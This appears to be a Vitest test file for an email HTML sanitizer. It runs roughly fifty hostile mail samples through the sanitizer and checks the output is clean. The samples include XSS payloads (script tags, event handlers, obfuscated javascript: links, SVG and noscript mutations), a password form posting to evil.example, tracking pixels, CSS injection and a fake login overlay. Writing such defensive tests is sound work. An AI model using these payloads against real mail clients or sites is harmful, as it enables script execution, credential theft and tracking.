// @vitest-environment jsdom
// The profile against mail written to break it. Each case is shown the way the
// reader shows it (prepared, then inserted into the live page), every element is
// poked, and the result must hold no script, fetch nothing from the web and
// keep no style or name that reaches outside the body container.
import { afterEach, describe, expect, it } from 'vitest'
import { MAIL_ROOT_ID, applyMailStyles, cleanStyle, mailStyleSheet, sanitizeMailHtml } from './mailSanitizer'
import { prepareMessageHtml } from './messageBody'

declare global {
  interface Window {
    pwned?: string[]
  }
}

const RUN = `(window.pwned=(window.pwned||[])).push('x')`

const HOSTILE: Array<[string, string]> = [
  ['script element', `<script>${RUN}</script><p>hi</p>`],
  ['script in svg', `<svg><script>${RUN}</script></svg>`],
  ['script after a closed svg title', `<svg><title><script>${RUN}</script></title></svg>`],
  ['onerror on a picture', `<img src=x onerror="${RUN}">`],
  ['onload on body', `<body onload="${RUN}"><p>x</p></body>`],
  ['a frameset where the body would be', `<frameset onload="${RUN}"><frame src="javascript:${RUN}"></frameset>`],
  ['onmouseover on a span', `<span onmouseover="${RUN}">hover</span>`],
  ['upper-case handler', `<div ONCLICK="${RUN}">x</div>`],
  ['javascript link', `<a href="javascript:${RUN}">click</a>`],
  ['javascript link with entities and tabs', `<a href="jav&#x09;ascript&colon;${RUN}">click</a>`],
  ['vbscript link', `<a href="vbscript:msgbox(1)">click</a>`],
  ['data:text/html link', `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">open</a>`],
  ['svg picture with script as data', `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${RUN}'/>">`],
  ['svg animate setting href', `<svg><a><animate attributeName="href" values="javascript:${RUN}"/><text y="20">x</text></a></svg>`],
  ['svg set onbegin', `<svg><set attributeName="onmouseover" to="${RUN}" onbegin="${RUN}"/></svg>`],
  ['form posting elsewhere', `<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>Send</button></form>`],
  ['button with formaction', `<button formaction="javascript:${RUN}">go</button>`],
  ['input autofocus onfocus', `<input autofocus onfocus="${RUN}">`],
  ['base tag redirecting links', `<base href="https://evil.example/"><a href="/x">rel</a>`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=https://evil.example/">`],
  ['meta CSP and set-cookie', `<meta http-equiv="Set-Cookie" content="a=b">`],
  ['style sheet restyling the app', `<style>body,button,[role=toolbar]{display:none!important}</style><p>x</p>`],
  ['style sheet import', `<style>@import url(https://evil.example/a.css);</style>`],
  ['link stylesheet', `<link rel="stylesheet" href="https://evil.example/a.css">`],
  ['css url background', `<div style="background:url(https://track.example/p.gif)">x</div>`],
  ['css url with escapes', `<div style="background-image:u\\72l(https://track.example/p.gif)">x</div>`],
  ['css image-set', `<div style="background-image:image-set('https://track.example/p.gif' 1x)">x</div>`],
  ['css expression', `<div style="width:expression(${RUN})">x</div>`],
  ['css comment splitting a keyword', `<div style="width:expr/**/ession(${RUN})">x</div>`],
  ['fixed overlay over the toolbar', `<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:white">Log in again</div>`],
  ['sticky header', `<div style="position:sticky;top:0">x</div>`],
  ['absolute block with inset', `<div style="position : ABSOLUTE; inset:0">x</div>`],
  ['negative margins pulling up', `<div style="margin-top:-900px;margin:-10px 0 0 0">x</div>`],
  ['transform moving the block', `<div style="transform:translateY(-500px)">x</div>`],
  ['id clobbering document', `<img id="getElementById" name="cookie"><form id="location"></form><a id="message-detail-heading">x</a>`],
  ['name clobbering window', `<a name="sidecarConnection">x</a><img name="__VELUN__">`],
  ['noscript mutation', `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`],
  ['template trick', `<template><script>${RUN}</script></template><template><img src=x onerror=${RUN}></template>`],
  ['iframe srcdoc', `<iframe srcdoc="<script>parent.${RUN}</script>"></iframe>`],
  ['object and embed', `<object data="javascript:${RUN}"></object><embed src="https://evil.example/x.swf">`],
  ['remote picture (web beacon)', `<img src="https://track.example/open.gif?u=42" width="1" height="1">`],
  ['remote srcset and picture', `<picture><source srcset="https://track.example/a.png"><img srcset="https://track.example/b.png 2x" src="cid:x"></picture>`],
  ['legacy background attribute', `<table background="https://track.example/bg.png"><tr><td background="https://track.example/td.png">x</td></tr></table>`],
  ['video poster and audio', `<video poster="https://track.example/p.png" src="https://e.org/v.mp4"></video><audio src="https://e.org/a.mp3" autoplay></audio>`],
  ['link ping', `<a href="https://e.org" ping="https://track.example/ping">x</a>`],
  ['local file picture', `<img src="file:///etc/passwd">`],
  ['about and app-scheme pictures', `<img src="about:blank"><img src="velun://localhost/index.html">`],
  ['mathml with link', `<math><mtext><a href="javascript:${RUN}">x</a></mtext></math>`],
  ['role and live region hijack', `<div role="alertdialog" aria-live="assertive" aria-labelledby="message-detail-heading" tabindex="1">x</div>`],
  ['link named as another address', `<a href="https://evil.example/login" aria-label="https://bank.example/login" role="link">https://bank.example</a>`],
  ['text hidden from screen readers only', `<p aria-hidden="true">Do not pay this invoice.</p><span role="presentation" aria-describedby="x">y</span><table role="none"><tr><td>z</td></tr></table>`],
  ['class hitting app styles', `<div class="loading-spinner message-subject modal-overlay">x</div>`],
  ['dialog and popover', `<dialog open>x</dialog><div popover>y</div>`],
]

const POKES = ['click', 'mouseover', 'focus', 'load', 'error', 'animationstart', 'toggle']
const WEB = /https?:/i
const URL_ATTRS = ['src', 'srcset', 'background', 'poster', 'data', 'action', 'formaction', 'xlink:href', 'ping', 'lowsrc', 'dynsrc']

afterEach(() => {
  document.body.innerHTML = ''
  delete window.pwned
})

describe('the mail profile against hostile mail', () => {
  it(`holds a corpus of ${HOSTILE.length} mails`, () => {
    expect(HOSTILE.length).toBeGreaterThanOrEqual(30)
  })

  it.each(HOSTILE)('%s', async (_, html) => {
    const shown = await prepareMessageHtml({ id: 'm', body_html: html }, { cache: new Map(), download: () => Promise.reject(new Error('no parts')), console: { warn: () => undefined } })
    const container = document.createElement('div')
    document.body.append(container)
    container.innerHTML = shown
    expect(container.querySelector('[style]')).toBeNull()
    applyMailStyles(container)
    const elements = [...container.querySelectorAll('*')]
    for (const element of elements) for (const type of POKES) element.dispatchEvent(new Event(type, { bubbles: true }))
    await new Promise((resolve) => setTimeout(resolve, 0))

    expect(window.pwned).toBeUndefined()
    const forbidden = container.querySelectorAll('script,style,link,meta,base,form,input,button,select,textarea,iframe,object,embed,svg,math,noscript,template,video,audio,source,picture,dialog,animate,set')
    expect([...forbidden].map((e) => e.tagName)).toEqual([])
    for (const element of elements) {
      const applied = (element as HTMLElement).style.cssText
      expect(applied).not.toMatch(/url|expression|position|z-index|inset|transform|margin[^:]*:\s*-/i)
      for (const { name, value } of [...element.attributes]) {
        expect(name.startsWith('on'), `${name} on ${element.tagName}`).toBe(false)
        expect(['name', 'role', 'tabindex', 'autofocus', 'popover'].includes(name) || name.startsWith('aria-'), name).toBe(false)
        if (name === 'class') expect(value.split(' ').every((each) => each.startsWith('mail-class-')), value).toBe(true)
        if (URL_ATTRS.includes(name)) expect(value, name).not.toMatch(/^(?:https?|javascript|vbscript|file|about|velun|data:(?!image\/(?:png|gif|jpe?g|webp)))/i)
        if (name === 'href') expect(value).toMatch(/^(?:https?:\/\/|mailto:|#mail-part-)/i)
        if (name === 'id') expect(value === MAIL_ROOT_ID && element === container.firstElementChild || value.startsWith('mail-part-'), value).toBe(true)
        if (name === 'data-mail-style') {
          expect(value).not.toMatch(/url|expression|image-set|position|z-index|inset|transform|\\|margin[^:]*:\s*-/i)
          expect(value).not.toMatch(/(?:^|;)\s*(?:top|left|right|bottom)\s*:/i)
        }
      }
      if (element.tagName !== 'A') expect(Object.values(element.attributes).some((a) => a.name !== 'data-remote-src' && WEB.test(a.value)), element.outerHTML).toBe(false)
    }
    expect(document.getElementById('message-detail-heading')).toBeNull()
    expect(typeof document.getElementById).toBe('function')
  })
})

describe('what ordinary mail keeps', () => {
  it('keeps text formatting, tables, lists, links, pictures and harmless inline styles', () => {
    const html = sanitizeMailHtml(
      '<table width="600" cellpadding="4" style="border-collapse:collapse;margin:0 auto"><tr><td align="center" style="color:#333;font-size:14px;padding:8px">' +
        '<h1>Hi</h1><p><b>bold</b> <i>it</i> <u>u</u> <a href="https://e.org/x" title="t">link</a></p><ul><li>one</li></ul><blockquote>q</blockquote>' +
        '<img src="cid:logo" alt="Logo" width="100" height="50"><a href="#top">top</a><span id="top">t</span></td></tr></table>',
    )
    const doc = new DOMParser().parseFromString(html, 'text/html')
    expect(doc.querySelectorAll('table,tr,td,h1,p,b,i,u,a,ul,li,blockquote,img')).toHaveLength(14)
    expect(doc.querySelector('td')!.getAttribute('data-mail-style')).toBe('color: #333; font-size: 14px; padding: 8px')
    expect(doc.querySelector('table')!.getAttribute('data-mail-style')).toBe('border-collapse: collapse; margin: 0 auto')
    expect(doc.querySelector('[style]')).toBeNull()
    applyMailStyles(doc.body)
    expect(doc.querySelector<HTMLElement>('td')!.style.padding).toBe('8px')
    expect(doc.querySelector('img')!.getAttribute('src')).toBe('cid:logo')
    expect([doc.querySelector('a[title]')!.getAttribute('href'), doc.querySelector('span')!.id, doc.querySelector('a:not([title])')!.getAttribute('href')]).toEqual(['https://e.org/x', 'mail-part-top', '#mail-part-top'])
  })

  it.each([
    ['color: red; position: fixed', 'color: red'],
    ['margin: 0 -1px', ''],
    ['margin-left: 10px; z-index: 3', 'margin-left: 10px'],
    ['font-family: "a;b", serif; top: 0', 'font-family: "a;b", serif'],
    ['width: calc(100% - 2px)', 'width: calc(100% - 2px)'],
    ['background: red url(x)', ''],
    ['garbage', ''],
  ])('style %j keeps %j', (style, kept) => {
    expect(cleanStyle(style)).toBe(kept)
  })
})

// The mail's sheets against mail written to break out of its box: the scoped sheet is
// put on a page that holds the app's own elements around the mail's box.
const HOSTILE_SHEETS: Array<[string, string]> = [
  ['page and every element restyled', 'body { display: none } * { color: red !important; visibility: hidden } :root { background: red } html { filter: blur(4px) }'],
  ['any div hidden', 'div, button, [role=toolbar], #message-reader { display: none !important }'],
  ['beside or above the box', '* + div, ~ div, body + div, html > head ~ body div, :is(body) div, :where(html) p, div :root, :scope div, :host div { display: none }'],
  ['escapes in a selector', '\\62 ody div, d\\69v { display: none }'],
  ['fetching before allowed', '@import url(https://track.example/a.css); @import "https://track.example/b.css"; @font-face { font-family: X; src: url(https://track.example/f.woff) } p { background: url(https://track.example/p.gif) } td { list-style: url(https://track.example/l.png); cursor: url(https://track.example/c.cur), auto } div { background-image: image-set("https://track.example/i.png" 1x) }'],
  ['leaving the box', 'div { position: fixed; top: 0; left: 0; z-index: 99999 } p { position: sticky } span { position: absolute; inset: 0 } td { transform: translateY(-500px); margin-top: -900px }'],
  ['running or binding', 'p { width: expression(alert(1)); behavior: url(x.htc); -moz-binding: url(x.xml#y) }'],
  ['media around hostile rules', '@media screen { body { display: none } div { position: fixed } * { visibility: hidden } } @supports (display: grid) { html { display: none } }'],
  ['a block in a custom property, its braces written back as rules', 'p { --c: q & { color: red; list-style: none } html { display: none } } td { --d: x { ; list-style: none } div { visibility: hidden } }'],
  ['frames, pages, layers and namespaces', '@keyframes k { from { opacity: 0 } } @page { margin: 0 } @layer a { div { display: none } } @namespace svg url(http://www.w3.org/2000/svg);'],
]

function pageWithMail(css: string): { outside: HTMLElement[]; box: HTMLElement; root: HTMLElement } {
  document.body.innerHTML =
    '<div id="message-reader"><div role="toolbar"><button>Reply</button></div><div class="message-content">' +
    sanitizeMailHtml('<div><p>inside</p></div>') +
    '</div><div id="after">after</div></div>'
  const style = document.createElement('style')
  style.textContent = css
  document.head.append(style)
  const root = document.getElementById(MAIL_ROOT_ID)!
  return { outside: [document.documentElement, document.body, ...document.querySelectorAll<HTMLElement>('#message-reader, [role=toolbar], button, #after')], box: root.parentElement!, root }
}

describe('the mail style sheets against hostile mail', () => {
  afterEach(() => document.head.querySelectorAll('style').forEach((each) => each.remove()))

  it.each(HOSTILE_SHEETS)('%s', (_, css) => {
    const scoped = mailStyleSheet(`<html><head><style>${css}</style></head><body><style>p { color: blue }</style><p>x</p></body></html>`)
    expect(scoped).not.toMatch(/url\s*\(|@import|@font-face|@keyframes|@page|@layer|@namespace|expression|behavior|binding|position|z-index|transform|inset|margin-top:\s*-/i)
    const sheet = new CSSStyleSheet()
    sheet.replaceSync(scoped)
    const selectors = (rules: CSSRuleList): string[] =>
      [...rules].flatMap((rule) => ('cssRules' in rule && !('selectorText' in rule) ? selectors((rule as CSSGroupingRule).cssRules) : [(rule as CSSStyleRule).selectorText]))
    for (const list of selectors(sheet.cssRules)) {
      for (const one of list.split(',')) expect(one.trim(), list).toMatch(new RegExp(`^#${MAIL_ROOT_ID}(?=[\\s.\\[:#]|$)`))
    }
    const { outside, root } = pageWithMail(scoped)
    for (const element of [...outside, root]) {
      const seen = getComputedStyle(element)
      expect([element.id || element.tagName, seen.display, seen.visibility, seen.color], element.outerHTML.slice(0, 60)).not.toEqual(
        expect.arrayContaining(['none', 'hidden', 'red']),
      )
    }
    expect(scoped).toContain(`#${MAIL_ROOT_ID} p { color: blue }`)
  })
})

describe('what ordinary mail keeps of its page', () => {
  it('keeps a newsletter sheet scoped to its box: classes, ids, its body and its media rules', () => {
    const html =
      '<html><head><style>body { background: #eeeeee; margin: 0; display: none } .wrapper, #main { width: 600px; margin: 0 auto } ' +
      'td.col > a { color: #ffffff } @media (max-width: 600px) { .col { display: block !important; width: 100% } }</style></head>' +
      '<body><table class="wrapper" id="main"><tr><td class="col bad$name">x</td></tr></table></body></html>'
    expect(mailStyleSheet(html).split('\n')).toEqual([
      `#${MAIL_ROOT_ID} { background: rgb(238, 238, 238); margin: 0px }`,
      `#${MAIL_ROOT_ID} .mail-class-wrapper, #${MAIL_ROOT_ID} #mail-part-main { width: 600px; margin: 0px auto }`,
      `#${MAIL_ROOT_ID} td.mail-class-col > a { color: rgb(255, 255, 255) }`,
      '@media (max-width: 600px) {',
      `#${MAIL_ROOT_ID} .mail-class-col { display: block !important; width: 100% }`,
      '}',
    ])
    const doc = new DOMParser().parseFromString(sanitizeMailHtml(html), 'text/html')
    expect([doc.querySelector('table')!.className, doc.querySelector('td')!.className]).toEqual(['mail-class-wrapper', 'mail-class-col'])
  })

  it.each([
    ['<html dir="rtl"><body><p>مرحبا</p></body></html>', 'rtl', null],
    ['<html dir="ltr"><body dir="RTL"><p dir="LTR">x</p></body></html>', 'rtl', 'ltr'],
    ['<body><p dir="sideways">x</p></body>', 'auto', null],
    ['<p dir="auto">x</p>', 'auto', 'auto'],
  ])('keeps the direction of %j: box %j, paragraph %j', (html, box, paragraph) => {
    const doc = new DOMParser().parseFromString(sanitizeMailHtml(html), 'text/html')
    const root = doc.getElementById(MAIL_ROOT_ID)!
    expect([root.getAttribute('dir'), root.querySelector('p')!.getAttribute('dir')]).toEqual([box, paragraph])
  })

  it('gives the box the body style, but nothing that hides it', () => {
    const doc = new DOMParser().parseFromString(sanitizeMailHtml('<body style="background:#fafafa;display:none;opacity:0;padding:4px"><p>x</p></body>'), 'text/html')
    expect(doc.getElementById(MAIL_ROOT_ID)!.getAttribute('data-mail-style')).toBe('background: #fafafa; padding: 4px')
  })
})
